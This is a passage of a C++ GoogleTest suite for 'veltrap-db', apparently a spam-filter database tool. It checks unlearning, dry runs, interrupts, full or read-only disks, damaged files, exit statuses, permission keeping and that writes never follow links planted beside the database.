        {{"--db", db_path(), "unlearn", "--spam", db_path()}, " is the database " + db_path() + ", which the change writes"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.args.back());
        const auto run = run_tool(c.args);
        EXPECT_EQ(run.exitCode, kBadArgument);
        EXPECT_TRUE(contains(run.errors, c.errorPart)) << run.errors;
        EXPECT_EQ(run.output, "");
        // Checked for each case and not once at the end, so the trace names the spelling that got
        // through.
        EXPECT_EQ(bytes_of(db_path()), old);
        EXPECT_EQ(bytes_of(bak_path()), backup);
        EXPECT_EQ(bytes_of(new_path()), leftNew);
        EXPECT_EQ(bytes_of(other), otherBytes);
    }
}

// A message as a file, naming each address in a To header.
std::string message_to(const std::string& file, const std::vector<std::string>& addresses) {
    std::string to;
    for (const std::string& a : addresses) to += (to.empty() ? "" : ", ") + a;
    const std::string path = test::data_file(file);
    // The From address is no part of what the callers expect to be learned: they count the To
    // addresses alone.
    test::write_file(path, "From: someone@example.net\r\nTo: " + to + "\r\nSubject: hello\r\n\r\nbody\r\n");
    return path;
}

// The plug-in learns a message as it does for the host.
void plugin_learns_message(const std::string& path, short verdict) {
    // Holds the whole file, body included; the name says headers because those are what the
    // learning looks at.
    const std::string headers = bytes_of(path);
#if defined(_WIN32)
    test::LoadedPlugin plugin;
    ASSERT_TRUE(plugin.loaded());
    ASSERT_EQ(plugin.init(), 0) << "the plug-in rejects the database";
    plugin.learn(headers.c_str(), verdict);
    plugin.free();
#else
    // The database has to be accepted first, as the plug-in does on its start, before a message is
    // learned into it.
    ASSERT_TRUE(veltrap::db_bootstrap(db_path().c_str())) << "the plug-in rejects the database";
    veltrap::find_address(headers.c_str(), verdict, veltrap::LearningFiles{db_path().c_str(), ""});
#endif
}

// Runs the round once for each verdict. The first round ends with the database as it began, so the
// second can start from it without a reset, though by then a backup is there. The dry run is
// therefore checked without expect_unchanged.
TEST_F(DbTool, UnlearningWhatWasLearnedGivesBackTheDatabaseByteForByte) {
    const std::string before = given(db_of(kFour));
    // New addresses, one named twice, which learning counts twice.
    const std::string message =
        message_to("learned.eml", {"new1@example.org", "new2@example.org", "new1@example.org"});
    for (const short verdict : {short{1}, short{0}}) {
        const std::string verdictOption = verdict == 1 ? "--spam" : "--ham";
        SCOPED_TRACE(verdictOption);
        plugin_learns_message(message, verdict);
        const std::string learned = bytes_of(db_path());
        // Both new addresses have 16 letters, so each adds a record of 34 bytes. The address named
        // twice gets one record with a counter of 2.
        ASSERT_EQ(learned.size(), before.size() + 2 * (18 + 16)) << "the plug-in learned no new records";
        // The other verdict counted none of them: nothing to take back.
        const auto other = veltrap_db({"unlearn", verdict == 1 ? "--ham" : "--spam", message});
        EXPECT_EQ(other.exitCode, kOk) << other.errors;
        EXPECT_TRUE(contains(text(other.output), "nothing to unlearn; ")) << other.output;
        const auto dry = veltrap_db({"unlearn", verdictOption, "--dry-run", message});
        EXPECT_EQ(dry.exitCode, kOk) << dry.errors;
        const std::string counter = verdict == 1 ? " bad " : " good ";
        // The message names new1 twice, so it is taken back twice: 2 to 0. A dry run must reach
        // the same numbers as the real run but leave the learned file as it is.
        EXPECT_TRUE(contains(text(dry.output), "would count new1@example.org" + counter + "2 to 0\n")) << dry.output;
        EXPECT_TRUE(contains(text(dry.output), "would remove new2@example.org (")) << dry.output;
        EXPECT_TRUE(contains(text(dry.output), "dry run: ")) << dry.output;
        EXPECT_EQ(bytes_of(db_path()), learned);
        EXPECT_FALSE(test::path_exists(new_path()));

        const auto run = veltrap_db({"unlearn", verdictOption, message});
        EXPECT_EQ(run.exitCode, kOk) << run.errors;
        EXPECT_TRUE(contains(text(run.output), "removing new1@example.org (")) << run.output;
        EXPECT_TRUE(contains(text(run.output), " now holds 4 records; the old database is kept as ")) << run.output;
        // A record whose counters both come down to 0 is removed, or the bytes could not match.
        // This holds for the addresses of the message: the record in kFour that was at 0 and 0
        // before stays.
        EXPECT_EQ(bytes_of(db_path()), before);
        EXPECT_EQ(bytes_of(bak_path()), learned);
        EXPECT_FALSE(test::path_exists(new_path()));
    }
}

// alpha goes from 1 to 0 bad and, with no good either, is removed. gamma is named by both messages
// and goes from 5 to 3. beta has no bad to take back and is reported, as is the unknown address,
// while the rest is still done.
TEST_F(DbTool, UnlearnCountsDownOnlyTheVerdictsCounterAndNeverBelowZero) {
    const std::string old = given(db_of(kFour));
    // alpha is bad once, beta good only, gamma both; the last one is unknown.
    const std::string first = message_to("first.eml", {"alpha@example.com", "beta@example.com", "gamma@example.com"});
    const std::string second = message_to("second.eml", {"gamma@example.com", "unknown@example.com"});
    const auto run = veltrap_db({"unlearn", "--spam", first, second});
    EXPECT_EQ(run.exitCode, kNotFound) << run.errors;
    EXPECT_EQ(text(run.errors), "veltrap-db: not in the database: unknown@example.com\n"
                                "veltrap-db: already counted bad 0 times: beta@example.com\n");
    Rec gamma = kFour[2];
    gamma.bad -= 2;  // the times of last sighting stay
    expect_rewritten(old, {kFour[1], gamma, kFour[3]});
    // Three ways to call it wrongly: no verdict, both verdicts, and a verdict without a message.
    for (const std::vector<std::string>& args :
         {std::vector<std::string>{"unlearn", first}, {"unlearn", "--spam", "--ham", first}, {"unlearn", "--ham"}}) {
        const auto bad = veltrap_db(args);
        EXPECT_EQ(bad.exitCode, kBadArgument) << bad.errors;
    }
    const auto missing = veltrap_db({"unlearn", "--ham", test::data_file("no-such.eml")});
    EXPECT_EQ(missing.exitCode, kNoFile) << missing.errors;
    EXPECT_TRUE(contains(missing.errors, "nothing was changed")) << missing.errors;
}

// Ctrl-C while an import waits for more of its standard input: the tool
// ends at once with 130, saying nothing was changed, and nothing was.
TEST_F(DbTool, InterruptedImportChangesNothingAndSaysSo) {
    const std::string old = given(db_of(kFour));
    test::InputPipe input;
    ASSERT_TRUE(input.ready());
#if defined(_WIN32)
    test::OwnConsole console;
    ASSERT_TRUE(console.ready());
    test::LetInterruptsPass pass;
#endif
    bool sent = false;
    const auto run = test::run_program_with_pipe(
        test::exe_folder() + kToolName, {"--db", db_path(), "import", "-"}, test::exe_folder(), input,
        [&]([[maybe_unused]] unsigned long processId) {
            // Once the tool has read the first line, it reads on: then the user presses Ctrl-C.
            if (!input.write(csv_line({"fresh@example.org", 1, 0, kJan2007, kJan2007}) + "\n")) return;
            // An empty pipe shows that the tool has taken the line. The wait has a limit of 100000
            // steps of a millisecond, so a tool that does not read fails the test instead of
            // hanging it.
            for (int i = 0; i < 100000 && !input.drained(); ++i) {
#if defined(_WIN32)
                Sleep(1);
#else
                usleep(1000);
#endif
            }
#if defined(_WIN32)
            sent = input.drained() && pass.send_ctrl_c();
#else
            // sent becomes true only if the line was read and the signal went out; without it the
            // exit status below would prove nothing.
            sent = input.drained() && kill(static_cast<pid_t>(processId), SIGINT) == 0;
#endif
        });
    ASSERT_TRUE(sent);
    // 128 plus 2, the number of SIGINT, as shells report a program ended by it.
    EXPECT_EQ(run.exitCode, 130);
    EXPECT_EQ(text(run.errors), "veltrap-db: interrupted; nothing was changed\n");
    expect_unchanged(old);
}

// A write error on standard output (a full disk: Linux's /dev/full, under
// Wine Z:\dev\full) ends the tool with its own status and a message.
TEST_F(DbTool, AStandardOutputThatTakesNothingEndsTheToolWithAMessage) {
    const std::string old = given(db_of(kFour));
#if defined(_WIN32)
    const std::string full = "Z:\\dev\\full";
#else
    const std::string full = "/dev/full";
#endif
    const std::vector<std::vector<std::string>> commands = {
        {"dump"}, {"list", "--bad"}, {"stats"}, {"remove", "--dry-run", "beta@example.com"}};
    // Taken by value because the --db option is put in front below.
    for (std::vector<std::string> args : commands) {
        SCOPED_TRACE(args[0]);
        const bool change = args[0] == "remove";
        args.insert(args.begin(), {"--db", db_path()});
        const auto run = test::run_program_writing_to(test::exe_folder() + kToolName, args, test::exe_folder(), full);
        EXPECT_EQ(run.exitCode, kOutputFailed);
        EXPECT_TRUE(contains(run.errors, "veltrap-db: cannot write to standard output (No space left on device)"))
            << run.errors;
        // A command that changes the database has to add that nothing was changed, and one that
        // just looks must not. Comparing the two truth values checks both directions at once.
        EXPECT_EQ(contains(run.errors, "; nothing was changed"), change) << run.errors;
    }
    expect_unchanged(old);
}

#if defined(_WIN32)
// Ctrl-C while the new database waits to be put in place, because another
// program holds the old one open: the tool does not end halfway, but once
// the change is undone, and says so.
TEST_F(DbTool, AnInterruptDuringAReplaceWaitsForItsEnd) {
    const std::string old = given(db_of(kFour));
    test::OwnConsole console;
    ASSERT_TRUE(console.ready());
    test::LetInterruptsPass pass;
    // Held, not shared for deleting, until the tool has given up the replace.
    const HANDLE held = CreateFileA(db_path().c_str(), GENERIC_READ, FILE_SHARE_READ | FILE_SHARE_WRITE, nullptr,
                                    OPEN_EXISTING, FILE_ATTRIBUTE_NORMAL, nullptr);
    ASSERT_NE(held, INVALID_HANDLE_VALUE);
    bool sent = false;
    const auto run = test::run_program(
        test::exe_folder() + kToolName, {"--db", db_path(), "remove", "beta@example.com"}, test::exe_folder(),
        test::ErrorStream::apart, [&](unsigned long) {
            // The backup is made right before the new file is put in place.
            for (int i = 0; i < 100000 && !test::path_exists(bak_path()); ++i) Sleep(1);
            sent = test::path_exists(bak_path()) && pass.send_ctrl_c();
        });
    // Closed after the tool has ended, so the replacement could not succeed late.
    CloseHandle(held);
    ASSERT_TRUE(sent);
    EXPECT_EQ(run.exitCode, 130);
    // The new file's name is the database's, ".new" and a part of its own.
    const std::string errors = text(run.errors);
    // The new file's full name is not known, so the start and the end of the message are compared
    // and the part between is left open.
    EXPECT_EQ(errors.substr(0, ("veltrap-db: cannot put " + new_path()).size()), "veltrap-db: cannot put " + new_path());
    const std::string ending = " in place of " + db_path() + "; the database is unchanged\n"
                               "veltrap-db: interrupted; nothing was changed\n";
    EXPECT_TRUE(errors.size() > ending.size() && errors.compare(errors.size() - ending.size(), ending.size(), ending) == 0)
        << errors;
    EXPECT_EQ(bytes_of(db_path()), old);
    // The backup was finished before the interrupt and stays. It holds the same bytes as the
    // database, so nothing is lost by it.
    EXPECT_EQ(bytes_of(bak_path()), old);
    WIN32_FIND_DATAA found;
    // Searches with a wildcard because new files have a part of their own in their names; looking
    // for the plain ".new" would miss one.
    const HANDLE search = FindFirstFileA((new_path() + "*").c_str(), &found);
    EXPECT_EQ(search, INVALID_HANDLE_VALUE) << "left behind: " << found.cFileName;
    if (search != INVALID_HANDLE_VALUE) FindClose(search);
}
#endif

// The header counts three records and the file holds two. A change would have to decide which is
// right, and that is left to repair; looking shows the two records and warns.
TEST_F(DbTool, ChangesRefuseADamagedDatabase) {
    const std::string damaged = given(db_header(3) + kTwo);
    const std::string csv = test::data_file("one.csv");
    test::write_file(csv, csv_line({"new@example.com", 1, 0, kJan2007, kJan2007}) + "\n");
    const std::vector<std::vector<std::string>> changes = {
        {"remove", "alpha@example.com"}, {"clean", "--seen-fewer-than", "100"}, {"import", csv}};
    for (const auto& args : changes) {
        const auto run = veltrap_db(args);
        EXPECT_EQ(run.exitCode, kDamaged) << args[0];
        EXPECT_TRUE(contains(run.errors, db_path() + " is damaged, so nothing was changed")) << run.errors;
        expect_unchanged(damaged);
    }
    // Looking still works, with a warning.
    const auto list = veltrap_db({"list"});
    EXPECT_EQ(list.exitCode, kOk);
    EXPECT_TRUE(contains(text(list.output), "2 of 2 records"));
    EXPECT_TRUE(contains(list.errors, "warning: " + db_path() + " is damaged")) << list.errors;
}

// Sets every command against the same files, so that none has its own idea of what a database is.
TEST_F(DbTool, EveryCommandTreatsTheSameDamageTheSameWay) {
    const std::string csv = test::data_file("one.csv");
    const std::vector<std::vector<std::string>> commands = {
        {"list"}, {"dump"}, {"stats"}, {"verify"}, {"repair"}, {"remove", "alpha@example.com"},
        {"clean", "--seen-fewer-than", "100"}, {"import", csv}};
    // No database at all: every command refuses it, naming why.
    for (const std::string& file : {std::string(), db_header(0).substr(0, 40), std::string("not a database of ours at all, no")}) {
        for (const auto& args : commands) {
            SCOPED_TRACE(args[0] + " on " + std::to_string(file.size()) + " bytes");
            test::reset_data_folder();
            test::write_file(csv, csv_line(kFour[1]) + "\n");
            given(file);
            const auto run = veltrap_db(args);
            EXPECT_EQ(run.exitCode, kDamaged);
            // Both streams are searched together, as verify prints its finding on standard output
            // and other commands report it as an error.
            EXPECT_TRUE(contains(run.output + run.errors, "not a veltrap database")) << run.output << run.errors;
            expect_unchanged(file);
        }
    }
    // A damaged database: looking shows what can be read, with a warning;
    // verify says damaged; changes refuse it; repair mends it.
    const std::string damaged = db_header(3) + kTwo;
    for (const auto& args : commands) {
        SCOPED_TRACE(args[0]);
        test::reset_data_folder();
        test::write_file(csv, csv_line(kFour[1]) + "\n");
        given(damaged);
        const auto run = veltrap_db(args);
        const bool looks = args[0] == "list" || args[0] == "dump" || args[0] == "stats";
        // Looking and repairing succeed on damage that can be mended; verify and the changes end
        // with kDamaged.
        EXPECT_EQ(run.exitCode, looks || args[0] == "repair" ? kOk : kDamaged);
        if (looks) {
            EXPECT_TRUE(contains(run.errors, "warning: " + db_path() + " is damaged")) << run.errors;
        }
        // repair is the one command in the list that may write here. For the others, verify
        // included, the file must stay as it is and have no backup.
        if (args[0] != "repair") expect_unchanged(damaged);
    }
}

// The first part runs before a database is written, since SetUp starts each test on an empty
// folder. The second then uses a valid one, so the status for bad arguments cannot come from the
// file.
TEST_F(DbTool, AMissingDatabaseAndBadArgumentsHaveTheirOwnExitStatus) {
    const auto missing = veltrap_db({"list"});
    EXPECT_EQ(missing.exitCode, kNoFile);
    EXPECT_EQ(text(missing.errors), "veltrap-db: no database at " + db_path() + "\n");
    EXPECT_EQ(missing.output, "");
    EXPECT_FALSE(test::path_exists(db_path())) << "the tool never creates a database";

    given(db_of(kFour));
    // Among these are a number that is no number, a negative one, an option without its value, and
    // clean without any condition, which must not be taken as a wish to remove everything.
    const std::vector<std::vector<std::string>> bad = {
        {},
        {"frobnicate"},
        {"list", "--csv", "--sorted"},
        {"stats", "extra"},
        {"clean"},
        {"clean", "--older-than", "ten"},
        {"clean", "--older-than"},
        {"clean", "--seen-fewer-than", "-1"},
        {"remove"},
        {"import"},
        {"import", "a.csv", "b.csv"},
        {"dump", "a.csv", "b.csv"},
        {"verify", "--dry-run"},
    };
    for (const auto& args : bad) {
        const auto run = veltrap_db(args);
        EXPECT_EQ(run.exitCode, kBadArgument) << (args.empty() ? "(none)" : args.back());
        EXPECT_TRUE(contains(run.errors, "try veltrap-db --help")) << run.errors;
    }
    const auto help = run_tool({"--help"});
    EXPECT_EQ(help.exitCode, kOk);
    EXPECT_TRUE(contains(text(help.output), "Usage: veltrap-db [--db FILE] COMMAND [OPTIONS]\n"));
    EXPECT_EQ(bytes_of(db_path()), db_of(kFour));
}

// No database exists here, yet the status is kBadArgument and not kNoFile: the arguments are
// judged before the file is looked for.
TEST_F(DbTool, AnUnknownOptionIsNamed) {
    for (const std::vector<std::string>& args : {std::vector<std::string>{"--bogus"},
                                                  std::vector<std::string>{"list", "--bogus"}}) {
        const auto run = veltrap_db(args);
        EXPECT_EQ(run.exitCode, kBadArgument);
        EXPECT_EQ(text(run.errors), "veltrap-db: unknown option --bogus\nveltrap-db: try veltrap-db --help\n");
    }
}

// alpha has one bad sighting and beta three good ones, so the two messages get opposite verdicts.
// A verdict carried over from the first to the second would show, and the positions check the
// order of the blocks.
TEST_F(DbTool, ExplainTakesSeveralMessagesOneBlockEach) {
    given(db_of(kFour));
    const std::string first = test::data_file("first.eml"), second = test::data_file("second.eml");
    test::write_file(first, "To: alpha@example.com\r\n\r\nbody\r\n");
    test::write_file(second, "To: beta@example.com\r\n\r\nbody\r\n");
    const auto run = veltrap_db({"explain", first, second});
    EXPECT_EQ(run.exitCode, kOk) << run.errors;
    const std::string out = text(run.output);
    const std::size_t a = out.find("message " + first + "\n  verdict: spam");
    const std::size_t b = out.find("message " + second + "\n  verdict: not spam");
    EXPECT_NE(a, std::string::npos) << out;
    EXPECT_NE(b, std::string::npos) << out;
    EXPECT_LT(a, b);
}

#if !defined(_WIN32)
// A real full disk: a small tmpfs of its own, which needs the right to mount.
class FullDisk {
public:
    // Without the right to mount, the folder is still made but mounted() is false, and the tests
    // that use it skip themselves.
    explicit FullDisk(std::size_t bytes) : folder_(test::exe_folder() + "full-disk") {
        test::make_folder(folder_);
        mounted_ = mount("tmpfs", folder_.c_str(), "tmpfs", 0, ("size=" + std::to_string(bytes)).c_str()) == 0;
    }
    // Unmounts first, because a folder cannot be removed while a file system is mounted on it. As
    // a destructor it also runs when a test is skipped or stops at an assertion.
    ~FullDisk() {
        if (mounted_) umount(folder_.c_str());
        test::remove_tree(folder_);
    }
    bool mounted() const { return mounted_; }
    std::string file(const std::string& name) const { return folder_ + "/" + name; }

private:
    std::string folder_;
    bool mounted_ = false;
};

// The two sizes make the change fail at two different steps, writing the new database and writing
// the new backup. In both the old database and the earlier backup must come out whole.
TEST_F(DbTool, AChangeOnAFullDiskLeavesTheOldDatabaseAndItsBackup) {
    // About 22 KB of records beside a small backup of an earlier change: the
    // disk of 32 KB has no room for the new file beside the old one, the disk
    // of 56 KB none for the new backup as well.
    std::vector<Rec> records;
    // Each record takes 34 bytes and the digits of its number, 22090 bytes in all, so the file has
    // 22131 with its header.
    for (int i = 0; i < 600; ++i) records.push_back({"user" + std::to_string(i) + "@example.com", 1, 0, kJan2007, kJan2007});
    const std::string old = db_of(records);
    const std::string olderBackup = db_of({kFour[0]});
    // tmpfs hands out whole pages. With pages of 4 KB the database takes 24 KB and the small
    // backup 4, which leaves 4 KB on the first disk. The second has 28 KB left, enough for the new
    // database but not for another 24 KB of backup.
    for (const std::size_t size : {std::size_t{32 * 1024}, std::size_t{56 * 1024}}) {
        SCOPED_TRACE(size);
        FullDisk disk(size);
        if (!disk.mounted()) GTEST_SKIP() << "no right to mount a tmpfs here";
        const std::string db = disk.file(veltrap::names::kDatabaseFile);
        test::write_file(db, old);
        test::write_file(db + ".bak", olderBackup);
        const auto run = run_tool({"--db", db, "remove", "user7@example.com"});
        EXPECT_EQ(run.exitCode, kWriteFailed) << run.errors;
        EXPECT_TRUE(contains(run.errors, "; the database is unchanged")) << run.errors;
        // The text is asked from the C library and not written out, since its wording depends on
        // the system.
        EXPECT_TRUE(contains(run.errors, "(" + std::string(std::strerror(ENOSPC)) + ")")) << "the system's cause: "
                                                                                          << run.errors;
        EXPECT_EQ(bytes_of(db), old);
        EXPECT_EQ(bytes_of(db + ".bak"), olderBackup) << "a backup that failed leaves the last one";
        // The lock file stays behind after a change, so it belongs to the expected names. Any
        // other name would be a new file not taken away.
        EXPECT_EQ(test::folder_entries(disk.file("")),
                  (std::vector<std::string>{veltrap::names::kDatabaseFile, "veltrap.dat.bak", "veltrap.dat.lock"}))
            << "no new file is left behind";
    }
}

// A folder that cannot be written (here a read-only file system, which even
// root cannot write): the tool says why, in the system's words.
TEST_F(DbTool, AFolderThatCannotBeWrittenIsSaidSoInTheSystemsWords) {
    FullDisk disk(64 * 1024);
    if (!disk.mounted()) GTEST_SKIP() << "no right to mount a tmpfs here";
    const std::string db = disk.file(veltrap::names::kDatabaseFile);
    test::write_file(db, db_of(kFour));
    const std::string folder = disk.file("");
    // Made read-only after the database is written, since the test could not write it afterwards.
    ASSERT_EQ(mount("tmpfs", folder.c_str(), "tmpfs", MS_REMOUNT | MS_RDONLY, nullptr), 0);
    const std::string readOnly = "(" + std::string(std::strerror(EROFS)) + ")";
    // The change fails at its first write, the lock file, before any new file is tried, and the
    // message names that file.
    const auto remove = run_tool({"--db", db, "remove", "beta@example.com"});
    EXPECT_EQ(remove.exitCode, kWriteFailed);
    EXPECT_EQ(text(remove.errors), "veltrap-db: cannot open " + db + ".lock, the database's writer lock " + readOnly +
                                       "; nothing was changed\n");
    // A listing into a file is not stopped by the lock: it gets as far as opening its own output
    // and names that one.
    const auto list = run_tool({"--db", db, "list", disk.file("listing.txt")});
    EXPECT_EQ(list.exitCode, kWriteFailed);
    EXPECT_EQ(text(list.errors), "veltrap-db: cannot write " + disk.file("listing.txt") + " " + readOnly + "\n");
    EXPECT_EQ(bytes_of(db), db_of(kFour));
    mount("tmpfs", folder.c_str(), "tmpfs", MS_REMOUNT, nullptr);
}

// The opposite of the dry run on a full output: here the database is replaced although the report
// about it is lost. The message must say so, or a user would repeat a change that is already made.
TEST_F(DbTool, AChangeWhoseAccountCannotBeWrittenSaysTheDatabaseChanged) {
    const std::string old = given(db_of(kFour));
    const std::string errors = test::data_file("errors.txt");
    // Goes through the shell to send standard output to the full device and the errors to a file
    // at once. The quotes keep paths with blanks together.
    const std::string command = "'" + test::exe_folder() + kToolName + "' --db '" + db_path() +
                                "' remove beta@example.com >/dev/full 2>'" + errors + "'";
    const int status = std::system(command.c_str());
    // The exit status can be read from the value only if the shell ended by itself and not by a
    // signal.
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), kOutputFailed);
    EXPECT_TRUE(contains(bytes_of(errors), "the database was changed, but")) << bytes_of(errors);
    EXPECT_FALSE(contains(bytes_of(errors), "unchanged")) << bytes_of(errors);
    expect_rewritten(old, {kFour[0], kFour[2], kFour[3]});
}

// Calls done until it holds; false when the process pid ends first (it is
// left for its parent to wait for).
template <typename Done>
bool until_while_running(pid_t pid, Done done) {
    for (;;) {
        // Asked before looking at the process, so something that came true just before its end
        // still counts.
        if (done()) return true;
        siginfo_t info{};
        // WNOWAIT leaves the ended process for the parent's own wait, which needs its exit status.
        // With WNOHANG the call also returns 0 while the process still runs, and si_pid is then 0;
        // comparing it tells the two apart.
        if (waitid(P_PID, static_cast<id_t>(pid), &info, WEXITED | WNOHANG | WNOWAIT) == 0 && info.si_pid == pid)
            return false;
        usleep(1000);
    }
}

// Writes bytes into the FIFO at path if a reader has it open.
bool fed_fifo(const std::string& path, const std::string& bytes) {
    // Opening a FIFO for writing without waiting fails as long as nobody reads it. This failure is
    // the sign to try again later.
    const int fd = open(path.c_str(), O_WRONLY | O_NONBLOCK);
    if (fd < 0) return false;
    // The bytes must go in with one write, which holds for databases this small, as they fit into
    // the pipe's buffer.
    EXPECT_EQ(write(fd, bytes.data(), bytes.size()), static_cast<ssize_t>(bytes.size()));
    // Closing gives the reader its end of file; without it the tool would wait for more.
    close(fd);
    return true;
}

// Whether a new file of the database (its name, ".new" and a part of its own) is there.
bool new_file_there() {
    glob_t found{};
    // Matches ".new" with anything behind it. No match is a result other than 0, so both
    // conditions together mean a file was found.
    const bool there = glob((new_path() + "*").c_str(), 0, nullptr, &found) == 0 && found.gl_pathc > 0;
    globfree(&found);
    return there;
}

// Three steps must come in order: feed the first database, wait for the new file, feed the second.
// Without the wait, the second could reach the tool's first read, and it would see no change at
// all.
TEST_F(DbTool, ADatabaseThatChangesWhileAChangeIsMadeIsLeftAlone) {
    // A program that takes no writer lock changes the database after the
    // tool has read it: a FIFO in its place gives the tool one database when
    // it loads and another when it reads the file again before replacing it.
    ASSERT_EQ(mkfifo(db_path().c_str(), 0644), 0);
    const std::string loaded = db_of(kFour), meanwhile = db_of({kFour[0], kFour[1]});
    bool fedAgain = false;
    const auto run = test::run_program(
        test::exe_folder() + kToolName, {"--db", db_path(), "remove", "beta@example.com"}, test::exe_folder(),
        test::ErrorStream::apart, [&](unsigned long id) {
            // The new file beside it is made once the load has read the database to its end.
            const pid_t pid = static_cast<pid_t>(id);
            // Each step is tried only if the one before succeeded, and all give up once the tool
            // has ended. fedAgain is thus true only if the tool really opened the database a
            // second time.
            fedAgain = until_while_running(pid, [&] { return fed_fifo(db_path(), loaded); }) &&
                       until_while_running(pid, [&] { return new_file_there(); }) &&
                       until_while_running(pid, [&] { return fed_fifo(db_path(), meanwhile); });
        });
    EXPECT_TRUE(fedAgain) << "the tool did not read the database again before replacing it";
    EXPECT_EQ(run.exitCode, kWriteFailed) << run.errors;
    EXPECT_TRUE(contains(run.errors, db_path() + " changed while veltrap-db worked on it")) << run.errors;
    // Looks at the name itself: if the tool had put its new file there, it would be a regular file
    // and no longer a FIFO.
    struct stat file;
    EXPECT_TRUE(lstat(db_path().c_str(), &file) == 0 && S_ISFIFO(file.st_mode)) << "the database was replaced";
    EXPECT_FALSE(test::path_exists(bak_path()));
    EXPECT_FALSE(new_file_there());
}
#endif

// The file's permissions as the system keeps them: mode and owner (POSIX),
// attributes (Windows).
#if defined(_WIN32)
unsigned long attributes_of(const std::string& path) { return GetFileAttributesA(path.c_str()); }
void make_read_only(const std::string& path) {
    SetFileAttributesA(path.c_str(), FILE_ATTRIBUTE_READONLY | FILE_ATTRIBUTE_HIDDEN);
}
#else
unsigned long attributes_of(const std::string& path) {
    struct stat file;
    // A file that is not there gives 0, which differs from the values of the files tested here.
    if (stat(path.c_str(), &file) != 0) return 0;
    // The permission bits take the low 12 bits and the owner's number starts at bit 16, so both
    // fit in one value to compare. The group is not part of it.
    return (file.st_mode & 07777) | static_cast<unsigned long>(file.st_uid) << 16;
}
// Takes the right to write from everyone, the owner included. Root could still write, so the tool
// has to go by the mode and not by whether opening works.
void make_read_only(const std::string& path) { chmod(path.c_str(), 0444); }
#endif

// A change puts a new file in the place of the old one, and a new file would get the default mode
// and the caller as its owner. Both the new database and the backup have to take these over.
TEST_F(DbTool, AChangeKeepsTheModeOwnerAndAttributesOfTheFile) {
    const std::string old = given(db_of(kFour));
#if defined(_WIN32)
    SetFileAttributesA(db_path().c_str(), FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_ARCHIVE);
#else
    // Readable by its owner alone, which differs from what a new file usually gets, so a mode not
    // carried over shows.
    ASSERT_EQ(chmod(db_path().c_str(), 0600), 0);
    // Only root may give a file to another user. Run by anyone else, the test still checks the
    // mode.
    if (geteuid() == 0) {
        ASSERT_EQ(chown(db_path().c_str(), 1234, 1234), 0);  // another user's database
    }
#endif
    const unsigned long before = attributes_of(db_path());
    const auto run = veltrap_db({"remove", "beta@example.com"});
    ASSERT_EQ(run.exitCode, kOk) << run.errors;
    expect_rewritten(old, {kFour[0], kFour[2], kFour[3]});
    EXPECT_EQ(attributes_of(db_path()), before);
    EXPECT_EQ(attributes_of(bak_path()), before) << "the backup holds the same addresses";
}

// Replacing a file needs rights on its folder, not on the file, so the system itself would not
// stop the change. The tool has to look at the mark and ask for --force.
TEST_F(DbTool, AReadOnlyDatabaseIsReplacedOnlyWithForce) {
    const std::string old = given(db_of(kFour));
    make_read_only(db_path());
    const unsigned long before = attributes_of(db_path());
    const auto refused = veltrap_db({"remove", "beta@example.com"});
    EXPECT_EQ(refused.exitCode, kWriteFailed);
    // Said as what would have gone: nothing did.
    EXPECT_EQ(text(refused.output), "would remove beta@example.com (good 3, bad 0, last seen " + local(kJan2007 + 60) + ")\n");
    EXPECT_TRUE(contains(refused.errors, db_path() + " is read-only, so nothing was changed; --force replaces it"))
        << refused.errors;
    expect_unchanged(old);

    const auto forced = veltrap_db({"remove", "--force", "beta@example.com"});
    ASSERT_EQ(forced.exitCode, kOk) << forced.errors;
    EXPECT_EQ(bytes_of(db_path()), db_of({kFour[0], kFour[2], kFour[3]}));
    // Force lets the change through but does not lift the mark: the new file takes it over, so the
    // next change needs --force again.
    EXPECT_EQ(attributes_of(db_path()), before) << "still read-only";
    // The next forced change replaces the read-only backup as well.
    ASSERT_EQ(veltrap_db({"remove", "--force", "gamma@example.com"}).exitCode, kOk);
    // The backup holds the result of the first forced change, without beta but still with gamma.
    // The backup from before, read-only as well, was in the way and had to give room.
    EXPECT_EQ(bytes_of(bak_path()), db_of({kFour[0], kFour[2], kFour[3]}));
#if defined(_WIN32)
    // Windows does not delete read-only files, so the marks are taken off before the next test
    // empties the folder.
    SetFileAttributesA(db_path().c_str(), FILE_ATTRIBUTE_NORMAL);
    SetFileAttributesA(bak_path().c_str(), FILE_ATTRIBUTE_NORMAL);
#endif
}

// A second name for the file at target, planted at at: a hard link, or a
// symbolic link (natively only: Wine makes none). False when this system
// cannot make it.
bool plant_link(const std::string& target, const std::string& at, bool symbolic) {
#if defined(_WIN32)
    // CreateHardLinkA takes the new name first and the existing file second, the reverse of link
    // and symlink.
    return !symbolic && CreateHardLinkA(at.c_str(), target.c_str(), nullptr) != 0;
#else
    return (symbolic ? symlink(target.c_str(), at.c_str()) : link(target.c_str(), at.c_str())) == 0;
#endif
}

const std::string kVictimBytes = "a file of someone else's\n";

// Links planted at every name a change writes beside the database, to a
// file of someone else's: the change goes through, and never writes
// through them. A link at a new file's name is passed over and left as it
// was; one at the backup's name is replaced, as a name, by the backup.
TEST_F(DbTool, LinksPlantedBesideTheDatabaseNeverLeadAWriteElsewhere) {
    const std::string victim = test::data_file("victim.txt");
    for (const bool symbolic : {false, true}) {
        for (const std::string suffix : {".new", ".bak.new", ".bak"}) {
            SCOPED_TRACE(suffix + (symbolic ? " (symbolic link)" : " (hard link)"));
            test::reset_data_folder();
            const std::string old = given(db_of(kFour));
            test::write_file(victim, kVictimBytes);
            // A system that cannot make this kind of link passes over the case and goes on with
            // the next.
            if (!plant_link(victim, db_path() + suffix, symbolic)) continue;
            const auto run = veltrap_db({"remove", "beta@example.com"});
            ASSERT_EQ(run.exitCode, kOk) << run.errors;
            EXPECT_EQ(bytes_of(db_path()), db_of({kFour[0], kFour[2], kFour[3]}));
            EXPECT_EQ(bytes_of(victim), kVictimBytes);
            // With the link at ".bak" this and the victim check belong together: the name now
            // leads to the old database, while the file it led to before is as it was. So the name
            // was replaced and not written through.
            EXPECT_EQ(bytes_of(bak_path()), old);
            if (suffix != ".bak") {
                EXPECT_EQ(bytes_of(db_path() + suffix), kVictimBytes) << "the planted link is left";
            }
        }
        // create, through a new file of its own too.
        test::reset_data_folder();
        test::write_file(victim, kVictimBytes);
        if (!plant_link(victim, new_path(), symbolic)) continue;
        ASSERT_EQ(veltrap_db({"create"}).exitCode, kOk);
        EXPECT_EQ(bytes_of(db_path()), db_header(0));
